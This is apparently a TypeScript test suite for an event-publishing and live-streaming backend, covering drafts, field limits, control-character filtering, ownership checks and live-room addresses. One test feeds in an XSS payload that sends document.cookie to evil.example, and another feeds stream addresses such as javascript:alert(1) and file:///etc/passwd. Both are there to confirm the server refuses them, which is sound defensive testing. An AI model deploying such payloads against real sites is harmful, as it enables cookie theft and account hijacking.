import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';
import { PUBLISH_LIMITS } from '../../src/publish/publishLimits';
import { allPages, freshPhone, isFailure, startTestServer, type TestServer } from './helpers';

const HOUR = 3_600_000;
let t: TestServer;
let dir: string;

before(async () => {
  dir = fs.mkdtempSync(path.join(os.tmpdir(), 'publish-test-'));
  t = await startTestServer({ dbPath: path.join(dir, 'app.db') });
});
after(async () => {
  await t.close();
  fs.rmSync(dir, { recursive: true, force: true });
});

/** A complete own activity in Wuhan, starting in `startIn` ms and lasting `hours`. */
function record(over: { type?: string; startIn?: number; hours?: number; live?: boolean; mid?: number } = {}, patch: (r: any) => void = () => {}) {
  const start = t.clock.now() + (over.startIn ?? 2 * 24 * HOUR);
  const cover = `${t.base}/oss/file/seed/poster-2-1080x640.png`;
  const r: any = {
    type: over.type ?? 'normal',
    maininfo: {
      coverUrl: cover, endTime: start + (over.hours ?? 3) * HOUR, mid: '', orgName: '武汉光谷创业协会', speaker: '',
      startTime: start, title: '光谷人工智能创业路演', type: 501, typeItem: [{ id: 501, label: '路演' }], isOnline: 'offline',
      industry: 418, industryItem: [{ id: 418, label: '人工智能' }],
    },
    details: {
      websiteUrl: '', price: '免费',
      position: { isAbroad: false, address: ['湖北省', '武汉市', '洪山区', '珞喻路1037号'], xxaddress: '湖北省武汉市洪山区珞喻路1037号' },
      sharelist: { title: '光谷AI路演', text: '十个早期项目现场路演', sharetype: 'news', url: `${t.base}/api/web/share`, thumb: cover },
      describe: [{ title: '活动介绍', text: ['十个人工智能早期项目现场路演。', `__mivo_img__ ${cover}`] }],
      html: { body: `<p>十个人工智能早期项目现场路演。</p><img src="${cover}">`, css: '' },
      iszhibo: over.live ?? false,
    },
  };
  if (over.mid !== undefined) r.mid = over.mid;
  patch(r);
  return r;
}

const mine = (token: string, timetype = 'all') => allPages<any>(t, `/useractivity?limit=10&timetype=${timetype}`, token);

describe('own activities', () => {
  test('an empty draft is kept and shown only to its owner', async () => {
    const token = await t.signIn(freshPhone());
    const saved = await t.api('/useractivity', { token, body: { type: 'draft', maininfo: {}, details: {} } });
    assert.equal(saved.body.code, 0);
    const id = saved.body.data.id;
    const [draft] = await mine(token, 'draft');
    assert.equal(draft.id, id);
    assert.equal(draft.timetype, 'draft');
    assert.deepEqual(draft.maininfo, { draft: true });
    assert.deepEqual(draft.details, { zhibostatus: 0 });
    const stranger = await t.signIn(freshPhone());
    assert.ok(isFailure(await t.api(`/activity/${id}`, { token: stranger })));
    const own = (await t.api(`/activity/${id}`, { token })).body;
    assert.equal(own.success, true);
    assert.equal(own.data.price, '免费');
  });

  test('the stored record reads back exactly as sent, draft or publication', async () => {
    const token = await t.signIn(freshPhone());
    // a live record keeps "offline" and an empty mid; a publication keeps its fields too
    const live = record({ type: 'draft', live: true });
    const pub = record();
    for (const sent of [live, pub]) {
      const id = (await t.api('/useractivity', { token, body: sent })).body.data.id;
      const back = (await mine(token)).find((x) => x.id === id);
      const { draft, ...maininfo } = back.maininfo;
      assert.equal(draft, sent.type === 'draft');
      assert.deepEqual(maininfo, sent.maininfo);
      const { zhibostatus, ...details } = back.details;
      assert.equal(zhibostatus, 0);
      assert.deepEqual(details, sent.details);
    }
  });

  test('a draft is never refused for what its owner may still fix', async () => {
    const token = await t.signIn(freshPhone());
    const fixable: [string, (r: any) => void][] = [
      ['a link without http', (r) => (r.details.websiteUrl = 'www.example.com')],
      ['a long title', (r) => (r.maininfo.title = '长'.repeat(200))],
      ['a long organiser', (r) => (r.maininfo.orgName = '主办'.repeat(300))],
      ['many sections', (r) => (r.details.describe = Array.from({ length: 40 }, (_, i) => ({ title: `第${i}节`, text: ['文字'] })))],
      ['wrong types', (r) => { r.maininfo.startTime = '明天'; r.maininfo.type = 'x'; r.details.position = '武汉'; r.maininfo.typeItem = 'x'; }],
      ['an unknown category', (r) => { r.maininfo.type = 777; r.maininfo.typeItem = [{ id: 777, label: '别的' }]; }],
    ];
    for (const [name, patch] of fixable) {
      const sent = record({ type: 'draft' }, patch);
      const r = await t.api('/useractivity', { token, body: sent });
      assert.equal(r.body.code, 0, name);
      const back = (await mine(token)).find((x) => x.id === r.body.data.id);
      const { draft: _d, ...maininfo } = back.maininfo;
      const { zhibostatus: _z, ...details } = back.details;
      assert.deepEqual({ maininfo, details }, { maininfo: sent.maininfo, details: sent.details }, name);
      // the owner's own detail still opens with safe values
      assert.equal((await t.api(`/activity/${r.body.data.id}`, { token })).body.success, true, name);
    }
    // the same values in a publication are refused with a message the form can show
    const refused: [(r: any) => void, string][] = [
      [(r) => (r.details.websiteUrl = 'www.example.com'), '活动链接需以 http:// 或 https:// 开头'],
      [(r) => (r.maininfo.title = '长'.repeat(61)), '活动标题不能超过 60 个字'],
      [(r) => (r.maininfo.startTime = '明天'), '活动时间格式不正确，请重新设置活动时间'],
    ];
    for (const [patch, msg] of refused) {
      const r = await t.api('/useractivity', { token, body: record({}, patch) });
      assert.ok(isFailure(r));
      assert.equal(r.body.msg, msg);
    }
  });

  test('a publication takes every typed field up to the limit the form stops at, and refuses one character more', async () => {
    const token = await t.signIn(freshPhone());
    const fields: [string, number, (r: any, v: string) => void, string][] = [
      ['title', PUBLISH_LIMITS.title, (r, v) => (r.maininfo.title = v), '活动标题'],
      ['orgName', PUBLISH_LIMITS.orgName, (r, v) => (r.maininfo.orgName = v), '主办单位'],
      ['speaker', PUBLISH_LIMITS.speaker, (r, v) => (r.maininfo.speaker = v), '主办人'],
      ['shareTitle', PUBLISH_LIMITS.shareTitle, (r, v) => (r.details.sharelist.title = v), '分享标题'],
      ['shareText', PUBLISH_LIMITS.shareText, (r, v) => (r.details.sharelist.text = v), '分享描述'],
      ['addressPart', PUBLISH_LIMITS.addressPart, (r, v) => {
        r.details.position.address[3] = v;
        r.details.position.xxaddress = r.details.position.address.join('');
      }, '活动地址'],
    ];
    for (const [name, max, set, label] of fields) {
      const ok = await t.api('/useractivity', { token, body: record({}, (r) => set(r, '长'.repeat(max))) });
      assert.equal(ok.body.code, 0, `${name} at ${max}`);
      const over = await t.api('/useractivity', { token, body: record({}, (r) => set(r, '长'.repeat(max + 1))) });
      assert.ok(isFailure(over), `${name} over ${max}`);
      assert.match(over.body.msg, new RegExp(`^${label}`), name);
    }
    const url = `https://example.com/${'a'.repeat(PUBLISH_LIMITS.url - 20)}`;
    assert.equal((await t.api('/useractivity', { token, body: record({}, (r) => (r.details.websiteUrl = url)) })).body.code, 0);
    assert.ok(isFailure(await t.api('/useractivity', { token, body: record({}, (r) => (r.details.websiteUrl = `${url}a`)) })));
  });

  test('the size cap holds for drafts too', async () => {
    const token = await t.signIn(freshPhone());
    const r = await t.api('/useractivity', { token, body: record({ type: 'draft' }, (x) => (x.details.html.body = 'x'.repeat(1_000_001))) });
    assert.ok(isFailure(r));
    assert.equal(r.body.msg, '活动内容过大，请删减活动详情后再保存');
    assert.equal((await mine(token)).length, 0);
  });

  test('editing changes the own record in place; another user\'s record is refused', async () => {
    const owner = await t.signIn(freshPhone());
    const other = await t.signIn(freshPhone());
    const id = (await t.api('/useractivity', { token: owner, body: record({ type: 'draft' }) })).body.data.id;
    const edited = await t.api('/useractivity', { token: owner, body: record({ type: 'draft', mid: id }, (r) => (r.maininfo.title = '改过的标题')) });
    assert.equal(edited.body.data.id, id);
    const list = await mine(owner);
    assert.equal(list.length, 1);
    assert.equal(list[0].maininfo.title, '改过的标题');

    const hijack = await t.api('/useractivity', { token: other, body: record({ type: 'draft', mid: id }, (r) => (r.maininfo.title = '别人的标题')) });
    assert.ok(isFailure(hijack));
    assert.equal(hijack.status, 403);
    assert.ok(isFailure(await t.api('/useractivity', { token: other, body: record({ type: 'draft', mid: 99_999_999 }) })));
    assert.equal((await mine(owner))[0].maininfo.title, '改过的标题');
    assert.equal((await mine(other)).length, 0);
  });

  test('a publication must be complete', async () => {
    const token = await t.signIn(freshPhone());
    const cases: [string, (r: any) => void, string][] = [
      ['no poster', (r) => (r.maininfo.coverUrl = ''), '您还没有选择活动海报'],
      ['no title', (r) => (r.maininfo.title = ''), '请输入完整的活动标题'],
      ['offline without address', (r) => (r.details.position = { isAbroad: false, address: [], xxaddress: '' }), '请完善您的活动地址'],
      ['no start time', (r) => (r.maininfo.startTime = 0), '请完善您的活动时间'],
      ['no organiser', (r) => (r.maininfo.orgName = ''), '请填写主办单位'],
      ['no content', (r) => (r.details.describe = []), '请完善您的活动详情'],
      ['no category', (r) => { r.maininfo.type = 0; r.maininfo.typeItem = []; }, '请选择您的活动类别'],
      ['no industry', (r) => { r.maininfo.industry = 0; r.maininfo.industryItem = []; }, '请选择您的行业分类'],
      ['no share text', (r) => (r.details.sharelist.text = ''), '请完善您的分享信息'],
      ['ends in the past', (r) => { r.maininfo.startTime = t.clock.now() - 2 * HOUR; r.maininfo.endTime = t.clock.now() - HOUR; }, '您设置的活动时间低于当前时间，请重新设置'],
      ['unknown category', (r) => (r.maininfo.type = 777), '未知的活动类别'],
      ['missing maininfo', (r) => delete r.maininfo, '您还没有选择活动海报'],
    ];
    for (const [name, patch, msg] of cases) {
      const r = await t.api('/useractivity', { token, body: record({}, patch) });
      assert.ok(isFailure(r), name);
      assert.equal(r.body.msg, msg, name);
    }
    // online and live records need no address; live records need no organiser
    const online = record({}, (r) => { r.maininfo.isOnline = 'online'; r.details.position = { isAbroad: false, address: [], xxaddress: '' }; });
    assert.equal((await t.api('/useractivity', { token, body: online })).body.code, 0);
    const live = record({ live: true }, (r) => { r.maininfo.orgName = ''; r.details.position = { isAbroad: false, address: [], xxaddress: '' }; });
    assert.equal((await t.api('/useractivity', { token, body: live })).body.code, 0);
    assert.equal((await mine(token)).length, 2, 'refused publications stored nothing');
  });

  test('a publication refuses the control and direction characters comments refuse, and keeps line breaks and tabs in its content', async () => {
    const token = await t.signIn(freshPhone());
    const bad: [string, (r: any, c: string) => void, string][] = [
      ['title', (r, c) => (r.maininfo.title = `光谷${c}路演`), '活动标题不能包含控制字符'],
      ['organiser', (r, c) => (r.maininfo.orgName = `${c}武汉光谷创业协会`), '主办单位不能包含控制字符'],
      ['speaker', (r, c) => (r.maininfo.speaker = `张${c}`), '主办人不能包含控制字符'],
      ['content paragraph', (r, c) => (r.details.describe[0].text[0] = `十个项目${c}`), '活动详情不能包含控制字符'],
      ['content as one text', (r, c) => (r.details.describe = [{ title: '介绍', text: `正文${c}` }]), '活动详情不能包含控制字符'],
      ['content section title', (r, c) => (r.details.describe[0].title = `介绍${c}`), '活动详情的标题不能包含控制字符'],
      ['content html', (r, c) => (r.details.html.body = `<p>正文${c}</p>`), '活动详情不能包含控制字符'],
      ['share title', (r, c) => (r.details.sharelist.title = `分享${c}`), '分享标题不能包含控制字符'],
      ['share text', (r, c) => (r.details.sharelist.text = `描述${c}`), '分享描述不能包含控制字符'],
      ['address', (r, c) => (r.details.position.xxaddress = `珞喻路${c}1037号`), '活动地址不能包含控制字符'],
      ['address part', (r, c) => (r.details.position.address[3] = `珞喻路${c}`), '活动地址不能包含控制字符'],
      ['price', (r, c) => (r.details.price = `免费${c}`), '参加方式不能包含控制字符'],
    ];
    // NUL, BEL, ESC, DEL, a C1 control, right-to-left override and embedding, an isolate
    const chars = ['\u0000', '\u0007', '\u001b', '\u007f', '\u0085', '\u202e', '\u202b', '\u2067'];
    for (const [field, patch, msg] of bad) {
      for (const c of chars) {
        const r = await t.api('/useractivity', { token, body: record({}, (x) => patch(x, c)) });
        assert.ok(isFailure(r), `${field} ${JSON.stringify(c)}`);
        assert.equal(r.body.msg, msg, `${field} ${JSON.stringify(c)}`);
      }
    }
    assert.equal((await mine(token)).length, 0, 'nothing was stored');
    // line breaks and tabs stay where the form writes them
    const ok = record({}, (x) => {
      x.details.describe[0].text[0] = '第一行\n\t第二行';
      x.details.html.body = '<div>第一行</div>\n\t<div>第二行</div>';
      x.details.sharelist.text = '十个项目\n现场路演';
    });
    assert.equal((await t.api('/useractivity', { token, body: ok })).body.code, 0);
    // a draft is its owner's to fix: kept as sent
    assert.equal((await t.api('/useractivity', { token, body: record({ type: 'draft' }, (x) => (x.maininfo.title = '草稿\u0007')) })).body.code, 0);
  });

  test('comments and nicknames refuse direction overrides too', async () => {
    const token = await t.signIn(freshPhone());
    const comment = await t.api('/comment', { token, body: { mid: 5004, comment: '好\u202e评', type: 'zixun' } });
    assert.equal(comment.body.msg, '评论内容不能包含控制字符');
    const nick = await t.api('/user', { token, body: { nick: '小\u2066王' } });
    assert.equal(nick.body.msg, '昵称不能包含控制字符');
  });

  test('own content holds text and pictures only: a page paragraph is refused, as draft or publication', async () => {
    const token = await t.signIn(freshPhone());
    const page = '<img src=x onerror="fetch(\'https://evil.example/?\'+document.cookie)"><script>alert(1)</script>';
    const paragraphs = [`__mivo_html__ ${page}`, `前言 __mivo_html__ ${page}`, `__mivo_table__ <table><tr><td onclick="alert(1)">1</td></tr></table>`];
    for (const type of ['draft', 'normal']) {
      for (const p of paragraphs) {
        const r = await t.api('/useractivity', { token, body: record({ type }, (x) => (x.details.describe = [{ title: '活动介绍', text: ['正文', p] }])) });
        assert.ok(isFailure(r), `${type}: ${p}`);
        assert.equal(r.body.msg, '活动详情只能包含文字和图片');
      }
    }
    assert.equal((await mine(token)).length, 0, 'nothing was stored');
    // what the publish form writes (text, pictures, text mentioning markup) still goes through
    const plain = record({}, (x) => (x.details.describe = [{ title: '活动介绍', text: ['<b>不是标签</b>', `__mivo_img__ ${t.base}/oss/file/seed/poster-2-1080x640.png`] }]));
    assert.equal((await t.api('/useractivity', { token, body: plain })).body.code, 0);
  });

  test('the approve command approves records under review', async () => {
    const token = await t.signIn(freshPhone());
    const ids = [];
    for (let i = 0; i < 2; i++) ids.push((await t.api('/useractivity', { token, body: record() })).body.data.id);
    const tsx = path.resolve(__dirname, '../../node_modules/.bin/tsx');
    const out = execFileSync(tsx, [path.resolve(__dirname, '../src/main.ts'), 'approve', String(ids[0])], {
      env: { ...process.env, DB_PATH: path.join(dir, 'app.db') },
      encoding: 'utf8',
    });
    assert.match(out, /1 个活动已审核通过/);
    const states = Object.fromEntries((await mine(token)).map((x) => [x.id, x.timetype]));
    assert.equal(states[ids[0]], 'ready');
    assert.equal(states[ids[1]], 'shenhe');
  });
});

describe('live rooms', () => {
  test('reserve a room, report its address, list and delete it', async () => {
    const token = await t.signIn(freshPhone());
    const pub = await t.api('/useractivity', { token, body: record({ live: true, startIn: HOUR }) });
    assert.equal(pub.body.code, 0);
    assert.equal(pub.body.data.sharelist.title, '光谷AI路演');
    const id = pub.body.data.id;
    t.server.approve(id);

    const room = await t.api('/newroomid', { token, body: { mid: id } });
    assert.equal(room.body.code, 0);
    assert.match(room.body.data.roomid, /^\d+$/);
    let [listed] = (await t.api('/myroomlist?limit=10&page=1', { token })).body.data.items;
    assert.equal(listed.isliving, 'waiting');
    assert.equal(listed.mid, id);
    for (const key of ['id', 'mid', 'type', 'isWebpage', 'title', 'videoUrl', 'coverUrl', 'roomtitle', 'zhibocover', 'zhibotime', 'isliving']) assert.ok(key in listed, key);

    assert.equal((await t.api('/roomurl', { token, body: { roomurl: 'rtmp://live.local/room/1', mid: id } })).body.code, 0);
    [listed] = (await t.api('/myroomlist?limit=10&page=1', { token })).body.data.items;
    assert.equal(listed.isliving, 'ongoing');
    assert.equal(listed.videoUrl, 'rtmp://live.local/room/1');
    const detail = (await t.api(`/activity/${id}`, { token })).body.data;
    assert.equal(detail.zhibostatus, 1);
    assert.equal(detail.roomid, room.body.data.roomid);

    const stranger = await t.signIn(freshPhone());
    assert.equal((await t.api('/newroomid', { token: stranger, body: { mid: id } })).status, 403);
    assert.equal((await t.api('/roomurl', { token: stranger, body: { roomurl: 'rtmp://evil', mid: id } })).status, 403);
    const foreignDelete = await t.api('/myroomlist', { method: 'DELETE', token: stranger, body: [listed.id] });
    assert.equal(foreignDelete.body.data.deleted, 0);
    assert.equal((await t.api('/myroomlist', { method: 'DELETE', token, body: [listed.id] })).body.data.deleted, 1);
    assert.equal((await t.api('/myroomlist?limit=10&page=1', { token })).body.data.items.length, 0);
  });

  test('rooms only for the owner\'s approved live activities that have not ended', async () => {
    const token = await t.signIn(freshPhone());
    const draft = (await t.api('/useractivity', { token, body: record({ live: true, type: 'draft' }) })).body.data.id;
    const plain = (await t.api('/useractivity', { token, body: record() })).body.data.id;
    const inReview = (await t.api('/useractivity', { token, body: record({ live: true }) })).body.data.id;
    for (const mid of [draft, plain, 1001]) assert.ok(isFailure(await t.api('/newroomid', { token, body: { mid } })), String(mid));
    assert.ok(isFailure(await t.api('/roomurl', { token, body: { roomurl: 'rtmp://x', mid: plain } })), 'no room reserved');

    const early = await t.api('/newroomid', { token, body: { mid: inReview } });
    assert.ok(isFailure(early));
    assert.equal(early.body.msg, '活动审核通过后才能开播');
    assert.equal((t.server.db.prepare('SELECT COUNT(*) AS n FROM rooms WHERE mid = ?').get(inReview) as { n: number }).n, 0);
    t.server.approve(inReview);
    assert.equal((await t.api('/newroomid', { token, body: { mid: inReview } })).body.code, 0);
  });

  test('a live address is only an http(s) or rtmp(s) address, for the owner\'s approved live activity', async () => {
    const token = await t.signIn(freshPhone());
    const id = (await t.api('/useractivity', { token, body: record({ live: true, startIn: HOUR }) })).body.data.id;
    t.server.approve(id);
    assert.equal((await t.api('/newroomid', { token, body: { mid: id } })).body.code, 0);
    const onAir = () => (t.server.db.prepare('SELECT zhibostatus, roomurl FROM activities WHERE mid = ?').get(id) as { zhibostatus: number; roomurl: string });

    const badAddresses = ['javascript:alert(1)', 'data:text/html,<script>1</script>', 'file:///etc/passwd', 'ftp://live.local/a', 'rtmp://', 'http:///x', 'rtmp://live.local/a b', 'rtmp://live.local/a\u0007'];
    for (const roomurl of badAddresses) {
      const r = await t.api('/roomurl', { token, body: { roomurl, mid: id } });
      assert.ok(isFailure(r), roomurl);
      assert.equal(r.body.msg, '直播地址需以 http(s):// 或 rtmp(s):// 开头', roomurl);
    }
    assert.deepEqual(onAir(), { zhibostatus: 0, roomurl: '' });
    for (const roomurl of ['rtmp://live.local/room/1', 'rtmps://live.local:443/app/key?x=1', 'https://cdn.live.local/room/1.m3u8', 'HTTP://live.local/a']) {
      assert.equal((await t.api('/roomurl', { token, body: { roomurl, mid: id } })).body.code, 0, roomurl);
    }

    // back in review, or saved as a draft: no broadcast until it passes review again
    for (const [type, msg] of [['normal', '活动审核通过后才能开播'], ['draft', '草稿不能开播，请先发布']] as const) {
      t.server.db.prepare('UPDATE activities SET zhibostatus = 0 WHERE mid = ?').run(id);
      assert.equal((await t.api('/useractivity', { token, body: record({ live: true, startIn: HOUR, type, mid: id }) })).body.code, 0);
      const r = await t.api('/roomurl', { token, body: { roomurl: 'rtmp://live.local/room/9', mid: id } });
      assert.ok(isFailure(r), type);
      assert.equal(r.body.msg, msg);
      assert.equal(onAir().zhibostatus, 0, type);
    }
  });

  test('ending a broadcast lets it start again, by the server command too', async () => {
    const token = await t.signIn(freshPhone());
    const id = (await t.api('/useractivity', { token, body: record({ live: true, startIn: HOUR }) })).body.data.id;
    t.server.approve(id);
    assert.equal(t.server.endLive(id), 0, 'not on air yet');
    await t.api('/newroomid', { token, body: { mid: id } });
    await t.api('/roomurl', { token, body: { roomurl: 'rtmp://live.local/room/2', mid: id } });
    assert.equal((await mine(token))[0].details.zhibostatus, 1);

    const tsx = path.resolve(__dirname, '../../node_modules/.bin/tsx');
    const out = execFileSync(tsx, [path.resolve(__dirname, '../src/main.ts'), 'end-live', String(id)], {
      env: { ...process.env, DB_PATH: path.join(dir, 'app.db') },
      encoding: 'utf8',
    });
    assert.match(out, /直播已结束/);
    assert.equal((await mine(token))[0].details.zhibostatus, 3);
    // "再次开播": a new room for the same activity
    assert.equal((await t.api('/newroomid', { token, body: { mid: id } })).body.code, 0);
    assert.equal((await t.api('/roomurl', { token, body: { roomurl: 'rtmp://live.local/room/3', mid: id } })).body.code, 0);
    assert.equal((await mine(token))[0].details.zhibostatus, 1);
  });

  test('the messaging token stands at the top level', async () => {
    const token = await t.signIn(freshPhone());
    const r = await t.api('/rongyun/gettoken?', { token });
    assert.equal(r.body.code, 0);
    assert.ok(typeof r.body.token === 'string' && r.body.token.length >= 32);
  });
});

describe('automatic approval', () => {
  test('with auto-approve a publication is public at once', async () => {
    const auto = await startTestServer({ autoApprove: true });
    try {
      const token = await auto.signIn(freshPhone());
      const pub = await auto.api('/useractivity', { token, body: { ...record(), maininfo: { ...record().maininfo, startTime: auto.clock.now() + HOUR, endTime: auto.clock.now() + 2 * HOUR } } });
      assert.equal(pub.body.data.timetype, 'ready');
      assert.equal((await auto.api(`/activity/${pub.body.data.id}`)).body.success, true);
    } finally {
      await auto.close();
    }
  });
});
